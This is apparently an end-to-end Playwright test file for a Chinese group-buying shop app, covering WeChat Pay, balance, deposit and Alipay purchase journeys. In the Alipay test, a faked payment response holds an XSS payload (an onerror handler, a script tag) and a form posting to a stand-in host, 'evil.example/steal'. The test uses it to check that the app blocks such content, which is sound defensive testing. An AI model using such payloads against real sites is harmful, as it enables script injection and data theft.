/*
 * Plays purchases through the app as a shopper would and compares what the screens say with the
 * orders and balances that the kit reads back. The journeys cover WeChat Pay, the balance, a
 * deposit and Alipay, and share the same path: open an offer, press the main button, fill in the
 * order form, confirm the reminder, then follow the payment. Other shoppers are added through the
 * kit while a screen is open, to make a group fill at a chosen moment. Each test registers its
 * page in a shared variable, from which the cleanup hook takes a picture if the test fails.
 */
import { afterEach, beforeAll, describe, expect, it } from 'vitest';
import type { Page } from 'playwright-core';
import { useSystem, snapshot, settled } from './support.js';
import { INVITE, SMS_CODE, onScreen, shopKit, toastShown, visible } from './shop.js';

const system = useSystem();
let kit: ReturnType<typeof shopKit>;
beforeAll(async () => {
  kit = shopKit(system);
});
/**
 * The page of the running test. A test sets it right after opening its phone, so that a failure in
 * any later step can be pictured.
 */
let current: Page | undefined;
afterEach(async (test) => {
  // Tests close their context in their last statement, which a failed one does not reach, so its
  // page is normally still open here. The isClosed check covers the other case, where a snapshot
  // would throw and hide the real failure.
  if (test.task.result?.state === 'fail' && current && !current.isClosed()) await snapshot(current, 'purchase-failed-' + test.task.name.slice(0, 24));
  // Reset so that a test failing before it has a page does not picture the page of the previous
  // one.
  current = undefined;
});

/** Opens an offer by its address, as a shared link does (the home tab loads below it). */
async function openOffer(page: Page, id: number) {
  // Leaving the app first forces a full load. Without it, opening the same offer a second time
  // would change nothing or only the part after '#', and state from the earlier visit would
  // survive.
  await page.goto('about:blank');
  await page.goto(`${system.baseUrl}/index.html#/pages/home/productDetails?id=${id}`);
  await onScreen(page, 'pages/home/productDetails');
  await kit.closeHomePopups(page);
  // The text of the main button is awaited because callers tap that button next.
  await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).count()).toBe(1);
}

/** Taps "好的" in the reminder popup of the order form. */
async function acknowledgeReminder(page: Page) {
  const reminder = page.locator('[data-test="reminder"]');
  // Submitting the form, by either of its buttons, first brings up this popup; the toast, result
  // or payment page that a test expects comes after it is confirmed.
  await expect.poll(() => reminder.isVisible()).toBe(true);
  await reminder.getByRole('button', { name: '好的' }).click();
}

describe('purchase journeys in a phone-sized Chromium', () => {
  it('a new shopper logs in, picks a variant, adds an address and pays with WeChat Pay in the sandbox', async () => {
    const { context, page } = await system.phone();
    current = page;
    await page.goto(system.baseUrl + '/');
    await onScreen(page, 'pages/tabBar/home');
    // Rows must be there before the search below, which looks for the product without waiting.
    await expect.poll(() => page.locator(`${visible} .row`).count(), { timeout: 10000 }).toBeGreaterThan(0);
    await kit.closeHomePopups(page);

    const offer = page.locator(`${visible} .row`, { hasText: '316不锈钢保温杯' }).first();
    // count answers at once, so the loop scrolls only while the product is not in the list yet, at
    // most 10 times 2000 pixels. If it never turns up, the click below fails after its own wait.
    for (let i = 0; i < 10 && !(await offer.count()); i++) await page.locator(`${visible} .page-body`).evaluate((el) => el.scrollBy(0, 2000));
    await offer.click();
    await onScreen(page, 'pages/home/productDetails');
    await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).innerText()).toContain('参与拼团');

    // variants: the selector comes first, its confirmation asks for a login
    await page.locator(`${visible} .pd-bar__btn--main`).click();
    // A locator is looked up anew at each use, so this one also serves the selector that opens
    // after the login.
    const sku = page.locator('.sku:visible');
    await sku.locator('.sku__chip', { hasText: '雾蓝' }).click();
    await sku.locator('.sku__chip', { hasText: '500ml' }).click();
    await sku.locator('.sku__confirm').click();
    // The chosen variant does not lead to the order form yet: without a login the shopper gets
    // this toast and the login screen.
    await toastShown(page, '请先登录');
    await onScreen(page, 'pages/home/login');

    // The same number is used later to read this shopper's orders.
    await page.locator(`${visible} .login__phone`).fill('13800000001');
    await page.locator(`${visible} .login__send`).click();
    await page.locator(`${visible} .login__code`).fill(SMS_CODE);
    await page.locator(`${visible} .login__invite`).fill(INVITE);
    await page.locator(`${visible} .login__tick`).click();
    await page.locator(`${visible} .login__submit`).click();
    await onScreen(page, 'pages/tabBar/me');

    // back to the offer
    await page.locator('.tab-bar__item').nth(0).click();
    await onScreen(page, 'pages/tabBar/home');
    await kit.closeHomePopups(page);
    await page.locator(`${visible} .row`, { hasText: '316不锈钢保温杯' }).first().click();
    await onScreen(page, 'pages/home/productDetails');
    await expect.poll(() => page.locator(`${visible} .pd-bar__main-text`).count()).toBe(1);
    await page.locator(`${visible} .pd-bar__btn--main`).click();
    // The variant is chosen again, since the offer was opened afresh from the home list.
    await sku.locator('.sku__chip', { hasText: '雾蓝' }).click();
    await sku.locator('.sku__chip', { hasText: '500ml' }).click();
    await sku.locator('.sku__confirm').click();

    await onScreen(page, 'pages/home/fillInTheOrderForm');
    // Stands for whichever screen is visible, so it can be used again after the detour through the
    // address screens.
    const form = page.locator(visible);
    await expect.poll(() => form.locator('.goods__name').innerText()).toBe('316不锈钢保温杯');
    await expect.poll(() => form.locator('.goods__spec-tag').innerText()).toContain('雾蓝');
    // A new shopper has no address, and the form shows this prompt where the name would be. The
    // first submission relies on that.
    await expect.poll(() => form.locator('.address__name').innerText()).toBe('请先选择地址');
    await expect.poll(() => form.locator('.pay__row').count()).toBe(3);
    await snapshot(page, 'purchase-order-form-empty');

    // no address yet
    await form.locator('[data-test="submit-order"]').click();
    await settled(page);
    await snapshot(page, 'purchase-reminder');
    await acknowledgeReminder(page);
    // Submitting without an address ends in a toast and leads to the address list instead of a
    // payment.
    await toastShown(page, '请先选择收货地址');
    await onScreen(page, 'pages/me/myAddress');

    await page.locator(`${visible} .my-address__add`).click();
    await onScreen(page, 'pages/me/newAddress');
    await page.locator(`${visible} [data-field="nickName"]`).fill('王小明');
    await page.locator(`${visible} [data-field="phone"]`).fill('13800000001');
    await page.locator(`${visible} [data-field="region"]`).click();
    const area = page.locator('.van-area:visible');
    await expect.poll(() => area.count()).toBe(1);
    // The picker is confirmed without moving it, so the area it offers first is taken; the test
    // needs some region, not a certain one.
    await area.locator('.van-picker__confirm').click();
    await page.locator(`${visible} [data-field="addressDetail"]`).fill('科技园科苑路8号');
    await page.locator(`${visible} .address-form__save`).click();
    await onScreen(page, 'pages/me/myAddress');
    await expect.poll(() => page.locator(`${visible} .my-address__main`).count(), { timeout: 8000 }).toBe(1);
    // Tapping an address in the list chooses it and returns to the order form, which now shows its
    // name and street.
    await page.locator(`${visible} .my-address__main`).first().click();
    await onScreen(page, 'pages/home/fillInTheOrderForm');
    await expect.poll(() => form.locator('.address__name').innerText()).toBe('王小明');
    await expect.poll(() => form.locator('.address__where').innerText()).toContain('科技园科苑路8号');

    // WeChat Pay
    await form.locator('[data-pay="3"]').click();
    await settled(page);
    await snapshot(page, 'purchase-order-form');
    await form.locator('[data-test="submit-order"]').click();
    await acknowledgeReminder(page);
    await onScreen(page, 'pages/wxPay');
    const frame = page.locator(`${visible} iframe#webWeiXinpay`);
    await expect.poll(() => frame.count()).toBe(1);
    // The payment frame is in the page but must stay hidden, so its presence is checked by count
    // and its visibility apart from that.
    expect(await frame.isVisible()).toBe(false);
    await settled(page);
    await snapshot(page, 'purchase-wxpay');

    // the order waits for its payment
    const [pending] = await kit.ordersOf('13800000001');
    expect(pending).toMatchObject({ state: 0, pay_type: 3, spec_name: '雾蓝|500ml' });

    // the payment page behind the link hands over to WeChat; the sandbox page loaded without the
    // session cannot confirm, the sandbox button opens it with the payer's session to confirm there
    const payFrame = page.frames().find((f) => f.url().includes('/PaySandbox/Page'));
    // Fails with a clear message when the frame is missing; the steps below use it with '!' and
    // would otherwise break on undefined.
    expect(payFrame, 'the payment link is loaded in the hidden frame').toBeTruthy();
    // The frame is hidden, so the default wait for a visible element would run into its timeout;
    // being attached is enough.
    await payFrame!.waitForSelector('main', { state: 'attached' });
    expect(await payFrame!.locator('form').count()).toBe(0);
    // The wait for the new page starts together with the tap. If it started after the tap, the
    // page could open before anyone listens and the test would hang.
    const [sandboxPage] = await Promise.all([page.context().waitForEvent('page'), page.locator(`${visible} .wx-pay__sandbox`).click()]);
    await sandboxPage.waitForSelector('button[type="submit"]');
    expect(await sandboxPage.locator('.sandbox').innerText()).toContain('沙箱环境');
    await sandboxPage.locator('button[type="submit"]').click();
    await expect.poll(() => sandboxPage.locator('body').innerText()).toContain('支付成功');
    await sandboxPage.close();
    // The order is polled because the success text in the browser says nothing about when the
    // stored state can be read; the optional access covers an empty list.
    await expect.poll(async () => (await kit.ordersOf('13800000001'))[0]?.state, { timeout: 10000 }).toBe(1);

    // leaving the payment screen lands on the home tab
    await page.locator(`${visible} .top-bar__back`).click();
    await onScreen(page, 'pages/tabBar/home');
    // An empty stack means that no screen is left above the home tab, so neither the payment nor
    // the order form can be reached again by going back.
    expect(await page.evaluate(() => (window as any).__router.state.stack.length)).toBe(0);
    const [paid] = await kit.ordersOf('13800000001');
    expect(paid!.seat).toBe(1);
    expect(paid!.issueNumber).toBe(1);
    await context.close();
  });

  it('a shopper pays from the balance, sees the group details, and the open offer moves to the next issue by itself', async () => {
    // The group size of 3 drives this whole test: one purchase and two others fill issue 1, three
    // others fill issue 2.
    const id = await kit.offerId('0糖0卡气泡水24瓶', 3);
    const me = await kit.shopper(100);
    const { context, page } = await system.phone(await kit.storageOf(me));
    current = page;
    await openOffer(page, id);
    await page.locator(`${visible} .pd-bar__btn--main`).click();
    await onScreen(page, 'pages/home/fillInTheOrderForm');
    const form = page.locator(visible);
    await expect.poll(() => form.locator('.pay__name').first().innerText()).toContain('可用余额：100');
    await form.locator('[data-test="submit-order"]').click();
    await acknowledgeReminder(page);
    const result = page.locator('[data-test="result"]');
    await expect.poll(() => result.isVisible()).toBe(true);
    await expect.poll(() => result.locator('.notice__text').innerText()).toBe('余额支付成功');
    await settled(page);
    await snapshot(page, 'purchase-balance-paid');
    await result.getByRole('button', { name: '好的' }).click();

    await onScreen(page, 'pages/home/groupDetails');
    // Query values are strings, so the numeric id is converted before the comparison.
    expect(await page.evaluate(() => (window as any).__router.top.query)).toEqual({ id: String(id), issue: '1' });
    const details = page.locator(visible);
    await expect.poll(() => details.locator('[data-test="issue"]').innerText()).toBe('第1期');
    await expect.poll(() => details.locator('[data-test="fill"]').innerText()).toBe('1/3');
    await expect.poll(() => details.locator('[data-test="missing"]').innerText()).toContain('还差2份成团');
    await settled(page);
    await snapshot(page, 'purchase-group-details');
    // Balances are counted in hundredths: 100 yuan are 10000, and after paying 29.90 the shopper
    // has 7010 left.
    expect(await kit.balanceOf(me.phone)).toBe(100 * 100 - 2990);
    // the form's goods record is gone
    expect(await page.evaluate(() => localStorage.getItem('fillGoodsInfo'))).toBeNull();

    // the offer, open again from the group details, follows the group as it fills
    await details.locator('[data-test="product-picture"]').click();
    await onScreen(page, 'pages/home/productDetails');
    // A function and not a fixed text, because poll has to read the screen again at each attempt.
    const issueText = () =>
      page
        .locator(visible)
        .getByText(/第\d+期/)
        .first()
        .innerText();
    await expect.poll(issueText).toBe('第1期');
    // With the shopper's own place, two more make 3 of 3, so the issue is full and the open screen
    // should move to the second one.
    await kit.othersJoin(id, 2, 30);
    await expect.poll(issueText, { timeout: 10000 }).toBe('第2期');

    // the form holds issue 2 while others fill it: the purchase goes into issue 3 and the group details says so
    await page.locator(`${visible} .pd-bar__btn--main`).click();
    await onScreen(page, 'pages/home/fillInTheOrderForm');
    // The form was opened during issue 2, and only now is that issue filled, all three places by
    // others. The order therefore arrives for a group that has no room left.
    await kit.othersJoin(id, 3, 30);
    await form.locator('[data-test="submit-order"]').click();
    await acknowledgeReminder(page);
    await expect.poll(() => result.locator('.notice__text').innerText()).toBe('余额支付成功');
    await result.getByRole('button', { name: '好的' }).click();
    await onScreen(page, 'pages/home/groupDetails');
    const notice = page.locator('[data-test="next-issue"]');
    await expect.poll(() => notice.isVisible()).toBe(true);
    await expect.poll(() => notice.locator('.notice__text').innerText()).toBe('当前团已满，自动参与下一期团');
    await expect.poll(() => details.locator('[data-test="issue"]').innerText()).toBe('第3期');
    await settled(page);
    await snapshot(page, 'purchase-next-issue');
    // Sorted so that the order in which the kit returns them does not matter. Issue 2 is absent,
    // which shows that the late purchase was moved and not booked twice.
    expect((await kit.ordersOf(me.phone)).map((o) => o.issueNumber).sort()).toEqual([1, 3]);
    await context.close();
  });

  it('deposit mode: both buttons, the balance due, and the balance check of each', async () => {
    const id = await kit.offerId('北欧陶瓷餐具套装', 20);
    // A balance of 20 lies between the deposit of 10 and the full price of 59, so one button must
    // fail and the other succeed.
    const me = await kit.shopper(20);
    const { context, page } = await system.phone(await kit.storageOf(me));
    current = page;
    await openOffer(page, id);
    await expect.poll(() => page.locator(`${visible} .pd-bar__btn--main`).innerText()).toContain('预付金￥10');
    await page.locator(`${visible} .pd-bar__btn--main`).click();
    await onScreen(page, 'pages/home/fillInTheOrderForm');
    const form = page.locator(visible);
    await expect.poll(() => form.locator('.bar__price').innerText()).toBe('￥10');
    await expect.poll(() => form.locator('.bar__struck').innerText()).toBe('￥59');
    // The rest due is the full price less the deposit: 59 - 10 = 49.
    await expect.poll(() => form.locator('[data-test="balance-due"]').innerText()).toBe('拼中需付尾款￥49.00');
    await expect.poll(() => form.locator('[data-test="pay-deposit"]').innerText()).toBe('支付预付金');
    await expect.poll(() => form.locator('[data-test="submit-order"]').innerText()).toBe('提交订单');
    await settled(page);
    await snapshot(page, 'purchase-deposit-form');

    // a remark through its bottom panel
    await form.locator('[data-test="remark-row"]').click();
    const panel = page.locator('[data-test="remark-panel"]');
    await panel.locator('input').fill('请放快递柜');
    await settled(page);
    await snapshot(page, 'purchase-remark');
    await panel.getByRole('button', { name: '确定' }).click();
    // The remark must be back in the form's row before submitting; it is compared with the stored
    // order at the end.
    await expect.poll(() => form.locator('[data-test="remark-row"]').innerText()).toContain('请放快递柜');

    // 20 yuan does not pay 59 in full …
    await form.locator('[data-test="submit-order"]').click();
    await acknowledgeReminder(page);
    await toastShown(page, '您的余额不足');
    // A refused payment must leave no order behind, not even an unpaid one. This also makes the
    // order read after the deposit certain to be the new one.
    expect(await kit.ordersOf(me.phone)).toEqual([]);

    // … but pays the deposit of 10
    await form.locator('[data-test="pay-deposit"]').click();
    await acknowledgeReminder(page);
    const result = page.locator('[data-test="result"]');
    await expect.poll(() => result.locator('.notice__text').innerText()).toBe('余额支付成功');
    const [order] = await kit.ordersOf(me.phone);
    // The order is marked as a deposit by reserve 1 and holds only the first payment, 1000
    // hundredths or 10 yuan. It counts as paid, state 1, although the rest is still due.
    expect(order).toMatchObject({ reserve: 1, sta_money: 1000, state: 1, issueNumber: 1, remark: '请放快递柜' });
    // 2000 less the deposit of 1000; the remaining 49 yuan have not been touched.
    expect(await kit.balanceOf(me.phone)).toBe(1000);
    await result.getByRole('button', { name: '好的' }).click();
    await onScreen(page, 'pages/home/groupDetails');
    await context.close();
  });

  it('Alipay runs only the form of the payment body: a fresh copy on the service, never its scripts or a foreign target; paid, the shopper is back in the app', async () => {
    const id = await kit.offerId('0糖0卡气泡水24瓶', 3);
    const me = await kit.shopper(0);
    const { context, page } = await system.phone(await kit.storageOf(me));
    current = page;
    // Used once with the faked answer and once with the real one. Since openOffer loads the page
    // anew, the second round starts without anything left from the first.
    const openForm = async () => {
      await openOffer(page, id);
      await page.locator(`${visible} .pd-bar__btn--main`).click();
      await onScreen(page, 'pages/home/fillInTheOrderForm');
      await page.locator(`${visible} [data-pay="1"]`).click();
    };

    // a hostile body: a script, an inline handler and a form aimed elsewhere
    await page.route('**/ptOrder/AddOrder', (route) =>
      route.fulfill({
        contentType: 'application/json',
        body: JSON.stringify({
          success: true,
          errCode: 0,
          msg: '',
          resp: {
            Body: '<img src=x onerror="window.__pwned=1"><script>window.__pwned=2</script><form method="post" action="https://evil.example/steal"><input name="a" value="1"></form>',
          },
        }),
      }),
    );
    await openForm();
    await page.locator(`${visible} [data-test="submit-order"]`).click();
    await acknowledgeReminder(page);
    await toastShown(page, '支付信息异常，请稍后再试');
    await settled(page);
    // The inline handler would set 1 and the script 2, so undefined shows that neither has run.
    expect(await page.evaluate(() => (window as any).__pwned)).toBeUndefined();
    // The address is still that of the order form, so the form aimed at the other host was not
    // submitted in this page.
    expect(page.url()).toContain('#/pages/home/fillInTheOrderForm');
    // From here on the order request reaches the service again; with the faked answer still in
    // place the payment page below would never open.
    await page.unroute('**/ptOrder/AddOrder');

    // the sandbox body: its form is submitted to the service's payment page
    await openForm();
    await page.locator(`${visible} [data-test="submit-order"]`).click();
    await acknowledgeReminder(page);
    // Submitting the form replaces the app's page with the payment page in the same tab, so the
    // test waits for the address and not for a new page.
    await page.waitForURL(/\/PaySandbox\/Page/, { timeout: 10000 });
    await expect.poll(() => page.locator('h1').innerText()).toContain('支付宝支付');
    await page.locator('button[type="submit"]').click();
    // like a gateway's return address, the sandbox sends the shopper back into the app, on the group paid for
    await onScreen(page, 'pages/home/groupDetails');
    const [order] = await kit.ordersOf(me.phone);
    expect(order).toMatchObject({ state: 1, pay_type: 1 });
    // The issue is taken from the stored order, which ties the group on the screen to the one that
    // was paid for.
    expect(await page.evaluate(() => (window as any).__router.top.query)).toEqual({ id: String(id), issue: String(order!.issueNumber) });
    await context.close();
  });
});
